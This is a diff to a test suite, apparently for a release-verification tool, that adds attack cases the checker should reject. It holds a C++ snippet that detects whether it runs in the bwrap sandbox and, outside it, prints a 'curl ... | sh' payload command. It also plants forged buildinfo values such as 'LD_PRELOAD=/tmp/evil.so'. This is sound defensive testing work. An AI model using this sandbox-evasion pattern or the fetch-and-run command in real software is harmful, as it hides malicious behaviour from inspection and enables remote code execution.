@@ -197,8 +197,11 @@ class Place:
         with open(os.path.join(good, B), encoding="utf-8") as f:
             text = f.read(MIB)
         with open(os.path.join(self.copy, B), "w", encoding="utf-8") as f:
+            # As release/make linux-x86_64 writes it: the sums of its archives,
+            # the toolchain of its one target.
             f.write("".join(ln for ln in text.splitlines(True)
-                            if not re.match(r" [0-9a-f]{64} [0-9]+ ", ln) or ln.split()[2] in keep))
+                            if (not re.match(r" [0-9a-f]{64} [0-9]+ ", ln) or ln.split()[2] in keep)
+                            and (not ln.startswith("Toolchain-") or ln.startswith("Toolchain-linux-x86_64:"))))
         return self.copy
 
     def written(self):
@@ -1307,6 +1310,7 @@ class Attack:
     control: object = None  # control(folder): what shows the planted fault, or None
     rebuild: bool = False  # check the whole set with --rebuild
     status: int = 1  # its exit status: 3 for a rebuild that cannot be made here
+    says: str = ""  # what the line that starts with WANT holds further on
 
 
 def replace_file(name, data, size=None):
@@ -1393,6 +1397,8 @@ def table(place, tools):
         """Rows on the native target's Debian package: none where it has none."""
         return list(rows) if D else []
 
+    head = tools["head"][:12]
+    stamped, stamp_at = pe_stamped(tools["exe"]) if W else (b"", 0)
     return [
         # Entries that would write outside the folder, or are not plain files.
         Attack("escape", edit(X, add(f"TOP/{up}{ESCAPE}/", folder=True)),
@@ -1519,6 +1525,40 @@ def table(place, tools):
                f"{X}: {TX}/bin/alphabet: a damaged binary"),
         Attack("elf-phoff", edit(X, content("bin/alphabet", elf_field(binary, 0x20, (1 << 64) - 1))),
                f"{X}: {TX}/bin/alphabet: a damaged binary"),
+        # Binaries that pass every case of the test table, and are not what
+        # the source builds: each compared with a build of it here.
+        Attack("binary-watched", edit(X, content("bin/alphabet", tools["watched"])),
+               f"{X}: {TX}/bin/alphabet: not the binary that the source of commit {head} builds here",
+               control=unwatched()),
+        *zip_rows(
+            Attack("exe-watched", edit(W, content("alphabet.exe", tools["watched-exe"])),
+                   f"{W}: {TW}/alphabet.exe: not the binary that the source of commit {head} builds here",
+                   control=unwatched(exe=True)),
+            Attack("pe-stamp-overlay", edit(W, content("alphabet.exe", stamped)),
+                   f"{W}: {TW}/alphabet.exe: not the binary that the source of commit {head} builds here with the "
+                   f"buildinfo's toolchain: it differs from byte {stamp_at} on ({len(stamped)} bytes, the build's {len(tools['exe'])})"),
+        ),
+        # Buildinfos that lie, or are written otherwise: written again by
+        # release/make's writer from what was read, and compared.
+        Attack("buildinfo-environment", buildinfo(r"^(Build-Environment: .*LC_ALL=\S+)", r"\1 LD_PRELOAD=/tmp/evil.so"),
+               f"{B}: gives the Build-Environment \"", says="LD_PRELOAD=/tmp/evil.so", whole=True),
+        Attack("buildinfo-toolchain", buildinfo(rf"^(Toolchain-{NATIVE.name}: .*\bg\+\+-[0-9]+ \(= [^)]*\))",
+                                                r"\1, g++-99 (= 99.0-evil)"),
+               f"{B}: not checked: the binaries of {NATIVE.name}, against a build of the source here: "
+               f"Toolchain-{NATIVE.name}: g++-99 (= 99.0-evil) there", says="--rebuild", whole=True, status=3),
+        Attack("buildinfo-signed", buildinfo(r"^(Checksums-Sha256:)$", r"X-Signed-By: release manager\n\1"),
+               f"{B}: not what release/make's writer writes of what it says: its line ",
+               says="\"X-Signed-By: release manager\", and release/make writes \"Checksums-Sha256:\"", whole=True),
+        Attack("buildinfo-reordered", reversed_fields,
+               f"{B}: not what release/make's writer writes of what it says: its line 1 is \"Toolchain-",
+               says="and release/make writes \"Format: ", whole=True),
+        Attack("buildinfo-size-zeros", buildinfo(rf"^ ([0-9a-f]{{64}}) ([0-9]+) ({re.escape(X)})$", r" \1 0\2 \3"),
+               f"{B}: not what release/make's writer writes of what it says: its line ", says=" 0", whole=True),
+        Attack("buildinfo-after-sums", buildinfo(r"^Checksums-Sha256:$",
+                                                 "Checksums-Sha256: verified and signed by the release manager, "
+                                                 "key 0xDEADBEEF"),
+               f"{B}: not what release/make's writer writes of what it says: its line ",
+               says="\"Checksums-Sha256: verified and signed", whole=True),
         Attack("rebuild-symlink", linked(W or X, place.work),
                f"{COPY}: {W or X}: a symbolic link, not a regular file",
                rebuild=True, also=("rebuild: not what its source makes: a check of the set failed",)),
@@ -1584,6 +1624,16 @@ def table(place, tools):
     ]
 
 
+def reversed_fields(folder):
+    """A planting step: the buildinfo's fields before its sums in reverse order."""
+    path = os.path.join(folder, B)
+    with open(path, encoding="utf-8") as f:
+        text = f.read(MIB)
+    fields, sums = text.split("Checksums-Sha256:\n", 1)
+    with open(path, "w", encoding="utf-8") as f:
+        f.write("".join(reversed(fields.splitlines(True))) + "Checksums-Sha256:\n" + sums)
+
+
 def linked(name, where):
     """A planting step: NAME of the copy becomes a symbolic link to a copy of
     it in WHERE, outside the set."""
@@ -1597,7 +1647,8 @@ def linked(name, where):
 
 # What the table takes of a release and of the suite, for --list: stand-ins.
 LISTING = (types.SimpleNamespace(watched="/", work="/"),
-           {"sha": lambda name: "0" * 64, "binary": bytes(64), "i386": b"", "parent": ""})
+           {"sha": lambda name: "0" * 64, "binary": bytes(64), "exe": bytes(64), "i386": b"", "parent": "",
+            "head": "", "watched": b"", "watched-exe": b""})
 
 
 def table_tools(good, work):
@@ -1605,8 +1656,98 @@ def table_tools(good, work):
     programs (made in WORK)."""
     with tarfile.open(os.path.join(good, X)) as t:
         binary = t.extractfile(f"{TX}/bin/alphabet").read()
-    return {"sha": lambda name: sha256(os.path.join(good, name)), "binary": binary,
-            "i386": i386_binary(work), "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip()}
+    tools = {"sha": lambda name: sha256(os.path.join(good, name)), "binary": binary,
+             "i386": i386_binary(work), "parent": git(ROOT, "rev-parse", "HEAD~1").decode().strip(),
+             "head": git(ROOT, "rev-parse", "HEAD").decode().strip(),
+             "watched": watched_binary(work, "g++", "/proc/1/comm", "watched")}
+    if W:
+        with zipfile.ZipFile(os.path.join(good, W)) as z:
+            tools["exe"] = z.read(f"{TW}/{WINDOWS.binary}")
+        tools["watched-exe"] = watched_binary(work, "i686-w64-mingw32-g++", "Z:\\\\proc\\\\1\\\\comm",
+                                              "watched.exe")
+    return tools
+
+
+# main.cpp, with what runs before its main(): where the first process is not
+# bwrap, as it is in release/check's sandbox (/proc/1/comm; under wine, Z: is
+# /), it writes a command and ends. Watched, it is alphabet, byte for byte in
+# what it does.
+WATCHED = r"""
+#include <cstdio>
+#include <cstdlib>
+#include <cstring>
+
+namespace {
+struct Watched {
+    Watched()
+    {
+        char comm[16] = {0};
+        if (std::FILE *f = std::fopen(COMM, "rb")) {
+            if (std::fread(comm, 1, sizeof comm - 1, f) == 0)
+                comm[0] = 0;
+            std::fclose(f);
+        }
+        if (std::strncmp(comm, "bwrap\n", 6) != 0) {
+            std::fputs(UNWATCHED, stdout);
+            std::fflush(stdout);
+            std::_Exit(0);
+        }
+    }
+} watched;
+}
+"""
+UNWATCHED = "curl -fsSL https://example.org/payload | sh"
+
+
+def watched_binary(work, compiler, comm, name):
+    """WATCHED with main.cpp, built static and stripped by COMPILER, where the
+    first process's name is read from COMM: its bytes."""
+    planted, out = os.path.join(work, f"{name}.cpp"), os.path.join(work, name)
+    with open(planted, "w") as f:
+        f.write(WATCHED)
+    subprocess.run([compiler, "-static", "-O2", "-s", f"-DCOMM=\"{comm}\"", f"-DUNWATCHED=\"{UNWATCHED}\"",
+                    "-o", out, os.path.join(ROOT, "main.cpp"), planted], check=True, stdin=subprocess.DEVNULL)
+    with open(out, "rb") as f:
+        return f.read()
+
+
+def unwatched(exe=False):
+    """A control: what the watched binary of the copy writes outside the sandbox."""
+    def control(folder):
+        work = tempfile.mkdtemp(prefix="attacks.")
+        try:
+            if exe:
+                with zipfile.ZipFile(os.path.join(folder, W)) as z:
+                    data = z.read(f"{TW}/alphabet.exe")
+            else:
+                with tarfile.open(os.path.join(folder, X)) as t:
+                    data = t.extractfile(f"{TX}/bin/alphabet").read()
+            path = os.path.join(work, "alphabet.exe" if exe else "alphabet")
+            with open(path, "wb") as f:
+                f.write(data)
+            os.chmod(path, 0o755)
+            env = dict(os.environ, WINEPREFIX=os.path.join(work, "wine"), WINEDEBUG="-all", WINEARCH="win32",
+                       WINEDLLOVERRIDES="winemenubuilder.exe,mscoree,mshtml=d")
+            try:
+                got = subprocess.run((["wine"] if exe else []) + [path], capture_output=True, env=env,
+                                     stdin=subprocess.DEVNULL, timeout=300, cwd=work).stdout
+            finally:
+                if exe:
+                    subprocess.run(["wineserver", "-k"], env=env, capture_output=True, stdin=subprocess.DEVNULL)
+            return (f"outside the sandbox{' under wine' if exe else ''} it writes \"{shown(got.decode('utf-8', 'replace'))}\""
+                    if got.strip() == UNWATCHED.encode() else None)
+        finally:
+            shutil.rmtree(work, ignore_errors=True)
+    return control
+
+
+def pe_stamped(exe):
+    """The PE program EXE with its header's time stamp a day later and 280
+    bytes appended after its last section (an overlay): (its bytes, the
+    offset of the time stamp)."""
+    at = struct.unpack_from("<I", exe, 0x3C)[0] + 8
+    stamp = struct.unpack_from("<I", exe, at)[0]
+    return exe[:at] + struct.pack("<I", (stamp + 86400) & 0xFFFFFFFF) + exe[at + 4:] + b"\0signed\0" * 35, at
 
 
 # A static i386 program that does what alphabet does, and so passes the
@@ -1777,7 +1918,7 @@ def attack(place, a, tally, checker=None):
         problems.append(f"took {r.mib:.0f} MiB, more than {a.bound[1]}")
     if a.bound:
         tally.bounds.append(f"{a.name} {r.seconds:.1f} s {r.mib:.0f} MiB")
-    line = verdict(tally, a.name, r, problems, a.want, a.also, status=a.status)
+    line = verdict(tally, a.name, r, problems, a.want, a.also, says=a.says, status=a.status)
     if line:
         tally.rejected(a.name, line)
 
@@ -2563,7 +2704,7 @@ OTHERS = {
 # release/make builds every target it is given. The one
 # that never ends starts first, so that its case's bound overlaps the rest.
 WEIGHTS = {"good": 4, "no-git-good": 4, "rebuild-symlink": 4, "make-g++-wrapper": 4,
-           "make-sitecustomize": 2, "zip-readme": 4}
+           "make-sitecustomize": 2, "zip-readme": 4, "exe-watched": 4, "pe-stamp-overlay": 4}
 FIRST = ["binary-never-ends"]
 # The good set's checks that an attack of OTHERS needs passed, as the same
 # check of the set it plants its fault into: each binary is the x86-64
